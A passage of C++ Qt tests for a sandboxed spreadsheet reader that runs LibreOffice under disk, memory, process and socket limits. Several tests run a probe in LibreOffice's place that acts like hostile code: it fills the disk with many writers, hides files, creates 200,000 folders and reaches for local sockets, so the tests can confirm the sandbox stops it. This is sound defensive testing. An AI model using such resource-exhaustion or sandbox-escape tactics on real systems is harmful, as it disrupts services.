                 {QStringLiteral("-c"), QStringLiteral("exec 3>held; head -c 8388608 /dev/zero >&3; sync; rm held; "
                                                       "echo ready; exec sleep 60")});
    QVERIFY(holder.waitForReadyRead(60000));
    const auto endHolder = qScopeGuard([&holder] {
        holder.kill();
        holder.waitForFinished(10000);
    });
    QVERIFY(!QFileInfo::exists(folder.filePath(QStringLiteral("held"))));
    QVERIFY(reader::diskUsed(folder.path(), 0) < 1024 * 1024);
    QVERIFY(reader::diskUsed(folder.path(), holder.processId()) >= 8LL * 1024 * 1024);

    QVERIFY(QDir(folder.path()).mkdir(QStringLiteral("closed")));
    QFile::setPermissions(folder.filePath(QStringLiteral("closed")), {});
    if (::access(QFile::encodeName(folder.filePath(QStringLiteral("closed"))).constData(), R_OK) != 0)
        QCOMPARE(reader::diskUsed(folder.path(), 0), qint64(-1)); // (the superuser reads it all the same)
    QFile::setPermissions(folder.filePath(QStringLiteral("closed")), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
}

void TestReaders::diskBudgetEndsTheRead_data() { socketsOutsideAreOutOfReach_data(); }

void TestReaders::diskBudgetEndsTheRead()
{
    // Code in LibreOffice's place writes files of 64 MB in the private
    // folder until it is stopped: the read ends on the disk budget, with
    // its reason, and its folder goes. (With namespaces the folder is a
    // file system of the budget's size; without, the program measures it,
    // against a budget lowered here so that little is written.)
    QFETCH(QString, settings);
    qputenv("TALVEX_READER_FAULT", settings.toUtf8());
    qputenv("TALVEX_READER_WRAPPER", TALVEX_SEAL_PROBE);
    qputenv("TALVEX_PROBE_DISK", "1");
    reader::Limits limits = patientLimits();
    limits.diskBudgetBytes = 128LL * 1024 * 1024;
    reader::ReaderProcess read;
    read.setLimits(limits);
    QSignalSpy done(&read, &reader::ReaderProcess::finished);
    read.start(reader::Job::Workbook, QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
    QVERIFY(done.wait(180000));
    const reader::Outcome o = done.at(0).at(0).value<reader::Outcome>();
    QCOMPARE(int(o.fault), int(reader::Fault::DiskLimit));
    QCOMPARE(reader::faultText(o.fault), QStringLiteral("خواندن فايل بيش از فضاي ديسک مجاز لازم داشت"));
}

void TestReaders::diskWatchHoldsWithoutNamespaces_data()
{
    QTest::addColumn<QByteArrayList>("probe");
    QTest::addColumn<qint64>("budget");
    QTest::addColumn<qint64>("most");
    constexpr qint64 MB = 1024 * 1024;
    // At a budget lowered to the near-budget margin, so that little is
    // written: the writers stop at 384 MB.
    QTest::newRow("eight writers at once")
        << QByteArrayList{"TALVEX_PROBE_DISK_WRITERS", "8", "TALVEX_PROBE_DISK_MB", "384"} << 64 * MB << 256 * MB;
    QTest::newRow("removed files held by mappings")
        << QByteArrayList{"TALVEX_PROBE_DISK_MAPPED", "256"} << 64 * MB << 256 * MB;
    // At the program's own budget, far from which the file system is asked
    // every millisecond: the figure the program promises (at most 600 MB at
    // any moment against 512 MB) with eight writers at the page cache's
    // speed, two budgets' worth.
    QTest::newRow("eight writers, the program's budget")
        << QByteArrayList{"TALVEX_PROBE_DISK_WRITERS", "8", "TALVEX_PROBE_DISK_MB", "1024"}
        << reader::Limits().diskBudgetBytes << 600 * MB;
}

void TestReaders::diskWatchHoldsWithoutNamespaces()
{
    // Where no file system of the budget's size bounds the read, the
    // program's watch does: code in LibreOffice's place writes with eight
    // threads at once, or keeps removed files by their mappings alone, four
    // times the budget (lowered here, so that little is written). The read
    // ends on the disk budget and nothing it read comes back; its folder,
    // looked at from outside all along, never held anywhere near what the
    // writers would have made of it.
    QFETCH(QByteArrayList, probe);
    QFETCH(qint64, budget);
    QFETCH(qint64, most);
    qputenv("TALVEX_READER_FAULT", "no-namespaces");
    qputenv("TALVEX_READER_WRAPPER", TALVEX_SEAL_PROBE);
    for (qsizetype i = 0; i + 1 < probe.size(); i += 2)
        qputenv(probe.at(i).constData(), probe.at(i + 1));
    const auto unset = qScopeGuard([&probe] {
        for (qsizetype i = 0; i < probe.size(); i += 2)
            qunsetenv(probe.at(i).constData());
    });
    reader::Limits limits = patientLimits();
    limits.diskBudgetBytes = budget;

    std::atomic<bool> ended{false};
    std::atomic<qint64> peak{0};
    std::thread looker([&] {
        const QDir temp(m_temp.path());
        while (!ended) {
            for (const QString& folder : temp.entryList({QStringLiteral("talvex-reader-*")}, QDir::Dirs | QDir::Hidden))
                peak = std::max(peak.load(), reader::diskUsed(temp.filePath(folder), 0));
            QThread::usleep(500);
        }
    });
    reader::ReaderProcess read;
    read.setLimits(limits);
    QSignalSpy done(&read, &reader::ReaderProcess::finished);
    read.start(reader::Job::Workbook, QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
    const bool finished = done.wait(180000);
    ended = true;
    looker.join();
    QVERIFY(finished);
    const reader::Outcome o = done.at(0).at(0).value<reader::Outcome>();
    QCOMPARE(int(o.fault), int(reader::Fault::DiskLimit));
    QVERIFY(!o.hasReply());
    QCOMPARE(o.reply.cells.marker, QString());
    QVERIFY2(peak < most, qPrintable(QStringLiteral("%1 bytes").arg(peak.load())));
}

void TestReaders::hiddenFolderIsCountedOrRemoved()
{
    // Code in LibreOffice's place writes 255 MB, under the budget, and
    // hides the file in a folder it makes without the right to list it.
    // Where the program cannot list it (a plain user without namespaces),
    // the read ends with that reason, not the disk budget's; in every case
    // the private folder goes whole (cleanup()).
    QFETCH(QString, settings);
    qputenv("TALVEX_READER_FAULT", settings.toUtf8());
    qputenv("TALVEX_READER_WRAPPER", TALVEX_SEAL_PROBE);
    qputenv("TALVEX_PROBE_HIDE_MB", "255");
    const auto unset = qScopeGuard([] { qunsetenv("TALVEX_PROBE_HIDE_MB"); });
    reader::ReaderProcess read;
    read.setLimits(patientLimits());
    QSignalSpy done(&read, &reader::ReaderProcess::finished);
    read.start(reader::Job::Workbook, QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
    QVERIFY(done.wait(180000));
    const reader::Outcome o = done.at(0).at(0).value<reader::Outcome>();
    if (!settings.isEmpty() && ::geteuid() != 0) {
        QCOMPARE(int(o.fault), int(reader::Fault::HiddenFiles));
        QVERIFY(!reader::faultText(o.fault).isEmpty());
    } else {
        // The superuser lists it all the same, and a file system of the
        // budget's size holds it: the read goes on, and LibreOffice
        // converts.
        QVERIFY2(o.hasReply() && o.reply.refusal.isEmpty(), qPrintable(o.detail + o.reply.refusal));
    }
}

void TestReaders::manyFoldersEndTheRead()
{
    // Code in LibreOffice's place makes 200,000 empty folders, where no
    // file system of the read's own bounds them: the program's watch ends
    // the read past its cap of entries, and the folder, however many it
    // then holds, is removed after the outcome (cleanup()).
    qputenv("TALVEX_READER_FAULT", "no-namespaces");
    qputenv("TALVEX_READER_WRAPPER", TALVEX_SEAL_PROBE);
    qputenv("TALVEX_PROBE_FOLDERS", "200000");
    const auto unset = qScopeGuard([] { qunsetenv("TALVEX_PROBE_FOLDERS"); });
    QElapsedTimer clock;
    clock.start();
    const reader::Outcome o = reader::readFile(reader::Job::Workbook,
                                               QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"), patientLimits());
    qInfo("outcome after %lld ms", clock.elapsed());
    QCOMPARE(int(o.fault), int(reader::Fault::DiskLimit));
}

void TestReaders::halfBuiltViewIsNeverReadIn()
{
    // Where the user namespace is granted but a step of the reader's own
    // view cannot be made (here: a new /proc, in a process namespace whose
    // /proc bubblewrap made and covered in parts, as containers do), the
    // reader shuts itself in without namespaces and reads the file whole.
    const QString bwrap = QStandardPaths::findExecutable(QStringLiteral("bwrap"));
    if (bwrap.isEmpty())
        QSKIP("bubblewrap (bwrap) is not installed");
    test::TempDataFolder data;
    QVERIFY(data.ok());
    QTemporaryDir priv(m_temp.filePath(QStringLiteral("talvex-reader-XXXXXX")));
    QProcess p;
    p.start(bwrap, {QStringLiteral("--dev-bind"), QStringLiteral("/"), QStringLiteral("/"), QStringLiteral("--proc"),
                    QStringLiteral("/proc"), QStringLiteral("--unshare-pid"), QStringLiteral("--"),
                    QStringLiteral(TALVEX_SHIPPED_READER), QStringLiteral("--workbook"),
                    data.path(excelimport::TemplateFileName), QStringLiteral("--private"), priv.path(),
                    QStringLiteral("--max-file-bytes"), QStringLiteral("10000000"), QStringLiteral("--tell-seal")});
    QVERIFY(p.waitForFinished(120000));
    QByteArray out = p.readAllStandardOutput();
    if (out.isEmpty() && p.exitCode() != 0)
        QSKIP(qPrintable(QStringLiteral("bubblewrap cannot run here: %1")
                             .arg(QString::fromLocal8Bit(p.readAllStandardError().trimmed()))));
    bool budgeted = true;
    QCOMPARE(reader::takeSealLine(&out, &budgeted), 1);
    // Started by the superuser, bubblewrap makes no user namespace, and the
    // reader's own one may not mount a new /proc there: it reads without a
    // view of its own (the program measures). (A plain user's bubblewrap
    // makes one, in which the reader's whole view may be made.)
    if (::geteuid() == 0)
        QVERIFY(!budgeted);
    const Expected<reader::Reply> reply = reader::decodeReply(out, reader::Job::Workbook);
    QVERIFY2(reply, qPrintable(reply ? QString() : reply.error()));
    QVERIFY2(reply->refusal.isEmpty(), qPrintable(reply->refusal));
    QVERIFY(excelimport::checkTemplateCells(reply->cells));
}

void TestReaders::killedReaderTakesItsConverterAlong()
{
    // The reader killed while LibreOffice converts: nothing of the read is
    // left running, and its private folder goes.
    reader::ReaderProcess read;
    read.setLimits(patientLimits());
    QSignalSpy done(&read, &reader::ReaderProcess::finished);
    read.start(reader::Job::Workbook, VolatileXls);
    const qint64 group = read.processId();
    QVERIFY(group > 0);
    // In a session of its own: no terminal is ever the read's. (The start
    // may return before the child has made its session.)
    QTRY_COMPARE_WITH_TIMEOUT(::getsid(pid_t(group)), pid_t(group), 30000);
    QTRY_VERIFY_WITH_TIMEOUT(processesInGroup(group).contains(QStringLiteral("soffice.bin")), 30000);
    QVERIFY(::kill(pid_t(group), SIGKILL) == 0);
    QVERIFY(done.wait(30000));
    // Killed from outside, not by a limit of its own.
    const reader::Outcome o = done.at(0).at(0).value<reader::Outcome>();
    QCOMPARE(int(o.fault), int(reader::Fault::Killed));
    QVERIFY(!reader::faultText(o.fault).isEmpty());
    QTRY_COMPARE_WITH_TIMEOUT(processesInGroup(group), QStringList(), 30000);
}

void TestReaders::converterDiesWithTheReaderItself()
{
    // Even with no one to end its group, LibreOffice ends when the reader
    // does: the reader started by hand, then killed.
    QTemporaryDir priv(m_temp.filePath(QStringLiteral("talvex-reader-XXXXXX")));
    QProcess p;
    p.setProgram(reader::ReaderProcess::defaultProgram());
    p.setArguments({QStringLiteral("--workbook"), VolatileXls, QStringLiteral("--private"), priv.path(),
                    QStringLiteral("--max-file-bytes"), QStringLiteral("1000000"), QStringLiteral("--conversion-deadline-ms"),
                    QStringLiteral("120000")});
    p.setStandardOutputFile(QProcess::nullDevice());
    p.start();
    QVERIFY(p.waitForStarted());
    qint64 converter = 0;
    QTRY_VERIFY_WITH_TIMEOUT((converter = descendantNamed(p.processId(), "soffice.bin")) != 0, 30000);
    p.kill();
    QVERIFY(p.waitForFinished(30000));
    QTRY_VERIFY_WITH_TIMEOUT(!processRuns(converter), 30000);
}

void TestReaders::nothingOutlivesAKilledProgram()
{
    // This test program, started again as a stand-in for the program: it
    // reads a workbook that keeps LibreOffice busy, and is killed.
    QProcess program;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("TMPDIR"), m_temp.path());
    program.setProcessEnvironment(env);
    program.setProgram(QCoreApplication::applicationFilePath());
    program.setArguments({QStringLiteral("--hold-a-read"), VolatileXls});
    program.start();
    QVERIFY(program.waitForStarted());
    qint64 converter = 0;
    QTRY_VERIFY_WITH_TIMEOUT((converter = descendantNamed(program.processId(), "soffice.bin")) != 0, 30000);
    const qint64 group = ::getpgid(pid_t(converter));
    QVERIFY(group > 0);
    const QStringList folders = QDir(m_temp.path()).entryList({QStringLiteral("talvex-reader-*")}, QDir::Dirs);
    QCOMPARE(folders.size(), 1);
    // While the program runs, a start of another leaves its folder alone.
    QCOMPARE(reader::removeAbandonedFolders(m_temp.path()), 0);

    ::kill(pid_t(program.processId()), SIGKILL);
    QVERIFY(program.waitForFinished(30000));
    QTRY_COMPARE_WITH_TIMEOUT(processesInGroup(group), QStringList(), 30000);
    // Its folder, with the copy of the file, is left; the next start removes it.
    QCOMPARE(QDir(m_temp.path()).entryList({QStringLiteral("talvex-reader-*")}, QDir::Dirs), folders);
    QCOMPARE(reader::removeAbandonedFolders(m_temp.path()), 1);
}

void TestReaders::abandonedFoldersAreRemovedAtStart()
{
    QTemporaryDir temp;
    // A folder as the reader makes it (its lock marked, under the lock's
    // name or the one it is taken with), or as a user might have one.
    enum Lock { Marked, MarkedBeingTaken, Unmarked, None };
    const auto make = [&](const QString& name, Lock lock) {
        const QString dir = temp.filePath(name);
        QDir().mkpath(dir + QStringLiteral("/converter-profile"));
        QFile copy(dir + QStringLiteral("/file"));
        copy.open(QIODevice::WriteOnly);
        copy.write("a subject's answers");
        if (lock != None) {
            QFile l(dir + u'/' + reader::privateFolderLock() + (lock == MarkedBeingTaken ? QStringLiteral(".new") : QString()));
            l.open(QIODevice::WriteOnly);
            l.write(lock == Unmarked ? QByteArray("notes\n") : reader::privateFolderMark() + "4242\n");
        }
        return dir;
    };
    const auto age = [](const QString& path, qint64 seconds) {
        const struct utimbuf then{0, QDateTime::currentSecsSinceEpoch() - seconds};
        return ::utime(QFile::encodeName(path).constData(), &then) == 0;
    };
    const QString stale = make(QStringLiteral("talvex-reader-aaaaaa"), Marked);
    const QString live = make(QStringLiteral("talvex-reader-bbbbbb"), Marked);
    const QString killedWhileLocking = make(QStringLiteral("talvex-reader-cccccc"), MarkedBeingTaken);
    QVERIFY(age(killedWhileLocking + u'/' + reader::privateFolderLock() + QStringLiteral(".new"), 3600));
    const QString beingLocked = make(QStringLiteral("talvex-reader-dddddd"), MarkedBeingTaken);
    // Folders that merely resemble the reader's, hours old: the exact name
    // form without the mark, a lock file that is not ours, another case,
    // other names, and a link of our name to a folder elsewhere.
    QStringList resembling{make(QStringLiteral("talvex-reader-backup"), None),
                           make(QStringLiteral("TALVEX-READER-Notes1"), Marked),
                           make(QStringLiteral("talvex-reader-eeeeee"), Unmarked),
                           make(QStringLiteral("talvex-reader-ffffff"), None),
                           make(QStringLiteral("talvex-reader-gggggg7"), Marked),
                           make(QStringLiteral("talvex-readers"), Marked),
                           make(QStringLiteral("someone-else-hhhhhh"), Marked)};
    const QString target = make(QStringLiteral("target"), Marked);
    QVERIFY(QFile::link(target, temp.filePath(QStringLiteral("talvex-reader-iiiiii"))));
    for (const QString& dir : resembling)
        QVERIFY(age(dir, 7200));

    // The live folder's lock is held, as a running program holds it.
    const int held = ::open(QFile::encodeName(live + u'/' + reader::privateFolderLock()).constData(), O_RDONLY | O_CLOEXEC);
    QVERIFY(held >= 0 && ::flock(held, LOCK_EX) == 0);
    QCOMPARE(reader::removeAbandonedFolders(temp.path()), 2);
    ::close(held);
    QVERIFY(!QFileInfo::exists(stale));
    QVERIFY(!QFileInfo::exists(killedWhileLocking));
    for (const QString& kept : resembling + QStringList{live, beingLocked, target})
        QVERIFY2(QFileInfo::exists(kept + QStringLiteral("/file")), qPrintable(kept));
    // Once its program is gone, the live folder goes too; the others stay
    // through any number of starts.
    QCOMPARE(reader::removeAbandonedFolders(temp.path()), 1);
    QVERIFY(!QFileInfo::exists(live));
    QCOMPARE(reader::removeAbandonedFolders(temp.path()), 0);
    for (const QString& kept : resembling)
        QVERIFY2(QFileInfo::exists(kept + QStringLiteral("/file")), qPrintable(kept));
}

void TestReaders::onlyRegularFilesAreRead_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<int>("problem");
    const QString fifo = m_maker.dir() + QStringLiteral("/pipe.xlsx");
    QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    QTest::newRow("named pipe") << fifo << int(reader::Problem::NotRegularFile);
    QTest::newRow("folder") << m_maker.dir() << int(reader::Problem::NotRegularFile);
    QTest::newRow("device") << QStringLiteral("/dev/zero") << int(reader::Problem::NotRegularFile);
    QTest::newRow("missing") << m_maker.dir() + QStringLiteral("/none.xlsx") << int(reader::Problem::Unreadable);
}

void TestReaders::onlyRegularFilesAreRead()
{
    QFETCH(QString, file);
    QFETCH(int, problem);
    for (const reader::Job job : {reader::Job::Workbook, reader::Job::AnswersFile}) {
        // A read that waited on it would end at the deadline, with no reply.
        const reader::Outcome o = reader::readFile(job, file);
        QVERIFY2(o.hasReply(), qPrintable(o.detail));
        QCOMPARE(int(o.reply.problem), problem);
    }
    // The reader itself opens nothing that could wait either (a regular
    // file may be swapped for a pipe after the program looked at it).
    if (QByteArray(QTest::currentDataTag()) == "named pipe") {
        QTemporaryDir dir;
        QElapsedTimer timer;
        timer.start();
        QCOMPARE(int(reader::copyRegularFile(file, dir.filePath(QStringLiteral("copy")), 1000)),
                 int(reader::Problem::NotRegularFile));
        QVERIFY(timer.elapsed() < 10000);
    }
}

void TestReaders::refusalsSayWhatIsWrong_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<int>("problem");
    QTest::addColumn<int>("fault");
    QTest::addColumn<QByteArray>("readerFault");
    const int none = int(reader::Fault::None);
    // A legacy workbook whose globals begin with the password record.
    QFile formulas(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
    QVERIFY(formulas.open(QIODevice::ReadOnly));
    QByteArray protectedXls = formulas.readAll();
    QCOMPARE(protectedXls.mid(1536, 8), QByteArray("\x09\x08\x10\x00\x00\x06\x05\x00", 8));
    protectedXls[1556] = '\x2F';
    QTest::newRow("password-protected .xls") << m_maker.file(QStringLiteral("protected.xls"), protectedXls)
                                             << int(reader::Problem::PasswordProtected) << none << QByteArray();
    // A workbook saved with a password: an OLE2 file holding the encrypted package.
    QByteArray encrypted("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8);
    encrypted += QByteArray(1024, '\0');
    encrypted += QByteArray(reinterpret_cast<const char*>(u"EncryptedPackage"), 32) + QByteArray(2048, '\0');
    QTest::newRow("password-protected .xlsx") << m_maker.file(QStringLiteral("encrypted.xlsx"), encrypted)
                                              << int(reader::Problem::PasswordProtected) << none << QByteArray();
    const QString ods = m_maker.dir() + QStringLiteral("/sheet.ods");
    runTool(QStringLiteral(TALVEX_PYTHON),
            {QStringLiteral("-c"),
             QStringLiteral("import sys, zipfile\n"
                            "z = zipfile.ZipFile(sys.argv[1], 'w')\n"
                            "z.writestr(zipfile.ZipInfo('mimetype'), 'application/vnd.oasis.opendocument.spreadsheet')\n"
                            "z.writestr('content.xml', '<office:document-content/>', zipfile.ZIP_DEFLATED)\n"),
             ods});
    QTest::newRow("OpenDocument spreadsheet") << ods << int(reader::Problem::OpenDocument) << none << QByteArray();
    const QString zip = m_maker.dir() + QStringLiteral("/photos.xlsx");
    runTool(QStringLiteral(TALVEX_PYTHON),
            {QStringLiteral("-c"), QStringLiteral("import sys, zipfile\nzipfile.ZipFile(sys.argv[1], 'w').writestr('a.jpg', 'x')\n"), zip});
    QTest::newRow("some other archive") << zip << int(reader::Problem::NotExcel) << none << QByteArray();
    QTest::newRow("text") << m_maker.file(QStringLiteral("notes.xlsx"), "answers: 1 2 3\n") << int(reader::Problem::NotExcel)
                          << none << QByteArray();
    QTest::newRow("too large") << m_maker.file(QStringLiteral("large.xlsx"), QByteArray("PK\x03\x04", 4) + QByteArray(65 * 1024 * 1024, 'x'))
                               << int(reader::Problem::TooLarge) << none << QByteArray();
    QTest::newRow("too slow") << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls") << int(reader::Problem::None)
                              << int(reader::Fault::DeadlinePassed) << QByteArray("endless-conversion");
    QTest::newRow("out of memory") << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls") << int(reader::Problem::None)
                                   << int(reader::Fault::MemoryLimit) << QByteArray("memory");
}

void TestReaders::refusalsSayWhatIsWrong()
{
    QFETCH(QString, file);
    QFETCH(int, problem);
    QFETCH(int, fault);
    QFETCH(QByteArray, readerFault);
    if (!readerFault.isEmpty())
        qputenv("TALVEX_READER_FAULT", readerFault);
    // The deadline of the window where it is the reason looked for.
    const reader::Outcome o = reader::readFile(reader::Job::Workbook, file,
                                               fault == int(reader::Fault::DeadlinePassed) ? reader::Limits() : patientLimits());
    QCOMPARE(int(o.fault), fault);
    QCOMPARE(int(o.reply.problem), problem);
    // Each reason its own text.
    QVERIFY(!(fault ? reader::faultText(o.fault) : reader::problemText(o.reply.problem)).isEmpty());
}

void TestReaders::converterKilledFromOutsideIsSaidSo()
{
    // LibreOffice killed mid-conversion by someone else (the user's task
    // manager): the reader lives on and says so, not that a limit was met.
    reader::ReaderProcess read;
    read.setLimits(patientLimits());
    QSignalSpy done(&read, &reader::ReaderProcess::finished);
    read.start(reader::Job::Workbook, VolatileXls);
    const qint64 group = read.processId();
    QVERIFY(group > 0);
    qint64 converter = 0;
    QTRY_VERIFY_WITH_TIMEOUT((converter = descendantNamed(group, "soffice.bin")) != 0, 30000);
    QVERIFY(::kill(pid_t(converter), SIGKILL) == 0);
    QVERIFY(done.wait(30000));
    const reader::Outcome o = done.at(0).at(0).value<reader::Outcome>();
    QCOMPARE(int(o.fault), int(reader::Fault::Killed));
    QVERIFY(!reader::faultText(o.fault).isEmpty());
}

void TestReaders::signalEndsAreJudgedByWhatIsSeen_data()
{
    QTest::addColumn<int>("signal");
    QTest::addColumn<double>("cpuSeconds");
    QTest::addColumn<qint64>("peakBytes");
    QTest::addColumn<bool>("outOfMemoryKill");
    QTest::addColumn<int>("kind");
    using E = xls::ConversionError;
    const qint64 small = 100LL << 20; // of a 512 MB address space
    const qint64 large = 400LL << 20;
    QTest::newRow("processor-time signal") << int(SIGXCPU) << 8.0 << small << false << int(E::CpuLimit);
    QTest::newRow("kill at the hard limit") << int(SIGKILL) << 9.0 << small << false << int(E::CpuLimit);
    QTest::newRow("kill 3 s in, from outside") << int(SIGKILL) << 3.0 << small << false << int(E::Killed);
    QTest::newRow("kill near the soft limit, from outside") << int(SIGKILL) << 8.2 << small << false << int(E::Killed);
    QTest::newRow("kill with the time unknown") << int(SIGKILL) << -1.0 << small << false << int(E::Killed);
    QTest::newRow("kill by the kernel, short of memory") << int(SIGKILL) << 3.0 << large << true << int(E::SystemOutOfMemory);
    QTest::newRow("abort at the processor time") << int(SIGABRT) << 7.5 << small << false << int(E::CpuLimit);
    QTest::newRow("abort at the memory limit") << int(SIGABRT) << 2.0 << large << false << int(E::OutOfMemory);
    QTest::newRow("crash") << int(SIGSEGV) << 2.0 << small << false << int(E::Failed);
}

void TestReaders::signalEndsAreJudgedByWhatIsSeen()
{
    QFETCH(int, signal);
    QFETCH(double, cpuSeconds);
    QFETCH(qint64, peakBytes);
    QFETCH(bool, outOfMemoryKill);
    QFETCH(int, kind);
    xls::SignalEnd end;
    end.signal = signal;
    end.cpuSeconds = cpuSeconds;
    end.cpuLimit = 8;
    end.peakBytes = peakBytes;
    end.addressSpace = 512LL << 20;
    end.outOfMemoryKill = outOfMemoryKill;
    QCOMPARE(int(xls::judgeSignalEnd(end)), kind);
    // Each end the windows tell has its own reason.
    const reader::Fault fault = reader::faultOf(xls::ConversionError::Kind(kind));
    QVERIFY(!reader::faultText(fault).isEmpty());
    using E = xls::ConversionError;
    QSet<QString> texts;
    for (const auto k : {E::NoConverter, E::TimedOut, E::OutOfMemory, E::CpuLimit, E::Killed, E::SystemOutOfMemory, E::Failed})
        texts << reader::faultText(reader::faultOf(k));
    QCOMPARE(texts.size(), 7);
}

namespace {

// An encrypted copy of a workbook, made by the fixture script.
QString encryptedWorkbook(const QString& source, const QString& dir, const QString& method, const QString& password)
{
    const QString out = dir + QStringLiteral("/%1-%2.%3").arg(method, password, QFileInfo(source).suffix());
    int rc = -1;
    runTool(QStringLiteral(TALVEX_PYTHON),
            {QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/make_encrypted_workbook.py"), source, out, method, password},
            &rc);
    return rc == 0 ? out : QString();
}

} // namespace

void TestReaders::protectionIsNotAPassword_data()
{
    QTest::addColumn<QString>("method");
    QTest::addColumn<QString>("password");
    // Each of the legacy format's three encryptions and the encrypted
    // package of an .xlsx, with the default key and with a password of the
    // user's.
    for (const char* method : {"rc4", "rc4-record", "cryptoapi-record", "xor-record", "package"})
        for (const char* password : {"VelvetSweatshop", "secret"})
            QTest::addRow("%s, %s", method, password) << QString::fromLatin1(method) << QString::fromLatin1(password);
}

void TestReaders::protectionIsNotAPassword()
{
    QFETCH(QString, method);
    QFETCH(QString, password);
    // A filled-in template: an .xls saved by LibreOffice with its structure
    // protected, or an .xlsx; cell C(i+1) holds i mod 5 + 1.
    QString source = QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/protected.xls");
    if (method == u"package") {
        QJsonObject answers;
        for (int i = 1; i <= 241; ++i)
            answers.insert(QStringLiteral("C%1").arg(i + 1), i % 5 + 1);
        source = m_maker.make(QStringLiteral("plain.xlsx"), workbookSpec(QStringLiteral("xlsx"), answers));
    }
    const QString file = encryptedWorkbook(source, m_maker.dir(), method, password);
    QVERIFY(!file.isEmpty());
    const bool byDefault = password == u"VelvetSweatshop";
    if (method == u"rc4" || method == u"package") {
        // Encrypted whole: read through the sealed LibreOffice like any
        // other workbook, every answer as the file holds it.
        const reader::Outcome o = reader::readFile(reader::Job::Workbook, file, patientLimits());
        if (!byDefault) {
            QVERIFY2(o.hasReply(), qPrintable(o.detail));
            QCOMPARE(int(o.reply.problem), int(reader::Problem::PasswordProtected));
            return;
        }
        QVERIFY2(o.hasReply() && o.reply.refusal.isEmpty(), qPrintable(o.detail + o.reply.refusal));
        const auto cells = excelimport::checkTemplateCells(o.reply.cells);
        QVERIFY2(cells, qPrintable(cells ? QString() : cells.error().reason));
        for (int i = 1; i <= 241; ++i) // cell C(i+1) = i mod 5 + 1
            QCOMPARE((*cells)[i], *excelimport::recodeCell(i, QString::number(i % 5 + 1)));
        return;
    }
    // Only the encryption record: its verifier alone decides, before any
    // conversion (which is left out here).
    QTemporaryDir work;
    reader::ServeOptions options;
    options.convertXls = false;
    const Expected<reader::Reply> reply = reader::decodeReply(reader::serve(reader::Job::Workbook, file, work.path(), options),
                                                              reader::Job::Workbook);
    QVERIFY(reply);
    QCOMPARE(int(reply->problem), int(byDefault ? reader::Problem::Unreadable : reader::Problem::PasswordProtected));
    if (byDefault)
        QVERIFY2(reply->refusal.contains(QStringLiteral("not converted")), qPrintable(reply->refusal));
}

void TestReaders::shippedReaderIgnoresTestSettings()
{
    // The reader the program ships reads as always whatever the test
    // settings in its environment say.
    for (const char* setting : {"crash", "hang", "garbage", "unsealed", "endless-conversion,no-namespaces"}) {
        qputenv("TALVEX_READER_FAULT", setting);
        const reader::Outcome o = reader::readFile(reader::Job::Workbook,
                                                   QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"),
                                                   patientLimits(), QStringLiteral(TALVEX_SHIPPED_READER));
        QVERIFY2(o.hasReply() && o.reply.refusal.isEmpty(), qPrintable(QString::fromLatin1(setting) + u' ' + o.detail + o.reply.refusal));
        QVERIFY(excelimport::checkTemplateCells(o.reply.cells));
    }
    // The test build beside the tests does obey them.
    qputenv("TALVEX_READER_FAULT", "crash");
    QCOMPARE(int(reader::readFile(reader::Job::Workbook, QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls")).fault),
             int(reader::Fault::Crashed));
}

namespace {

// A local socket listening (stream) or bound (datagram) at a path, or at an
// abstract name given as "@name".
int listenAt(const QByteArray& target, int type)
{
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    if (target.isEmpty() || target.size() >= qsizetype(sizeof address.sun_path))
        return -1;
    std::memcpy(address.sun_path, target.constData(), size_t(target.size()));
    const bool abstract = target.startsWith('@');
    if (abstract)
        address.sun_path[0] = '\0';
    const socklen_t size = socklen_t(offsetof(sockaddr_un, sun_path) + size_t(target.size()) + (abstract ? 0 : 1));
    const int fd = ::socket(AF_UNIX, type | SOCK_CLOEXEC | SOCK_NONBLOCK, 0);
    if (fd < 0 || ::bind(fd, reinterpret_cast<sockaddr*>(&address), size) != 0
        || (type == SOCK_STREAM && ::listen(fd, 8) != 0)) {
        if (fd >= 0)
            ::close(fd);
        return -1;
    }
    return fd;
}

// How many connections (stream) or datagrams wait on a socket; taken.
int arrivals(int fd, int type)
{
    int count = 0;
    char buffer[64];
    for (;;) {
        const int got = type == SOCK_STREAM ? ::accept4(fd, nullptr, nullptr, SOCK_CLOEXEC)
                                            : int(::recv(fd, buffer, sizeof buffer, MSG_DONTWAIT));
        if (got < 0)
            return count;
        if (type == SOCK_STREAM)
            ::close(got);
        ++count;
    }
}

QMap<QString, QString> reportLines(const QByteArray& text)
{
    QMap<QString, QString> lines;
    for (const QByteArray& line : text.split('\n'))
        if (const qsizetype at = line.indexOf(' '); at > 0)
            lines.insert(QString::fromUtf8(line.left(at)), QString::fromUtf8(line.mid(at + 1)));
    return lines;
}

// The probe (support/SealProbe.cpp) run outside any seal, in front of
// /bin/true.
QMap<QString, QString> probeOutside(const QProcessEnvironment& env)
{
    QTemporaryDir here;
    QProcess probe;
    probe.setProcessEnvironment(env);
    probe.setWorkingDirectory(here.path());
    probe.start(QStringLiteral(TALVEX_SEAL_PROBE), {QStringLiteral("--"), QStringLiteral("/bin/true")});
    probe.waitForFinished(60000);
    QFile report(here.filePath(QStringLiteral("seal-probe.txt")));
    return reportLines(report.open(QIODevice::ReadOnly) ? report.readAll() : QByteArray());
}

// The probe run in LibreOffice's place, after the exec (so under every part
// of the seal LibreOffice runs under), then LibreOffice itself, on a
// workbook that it must still convert. The test build of the reader starts
// it and tells its report on standard error. False, with a warning, when
// the conversion failed.
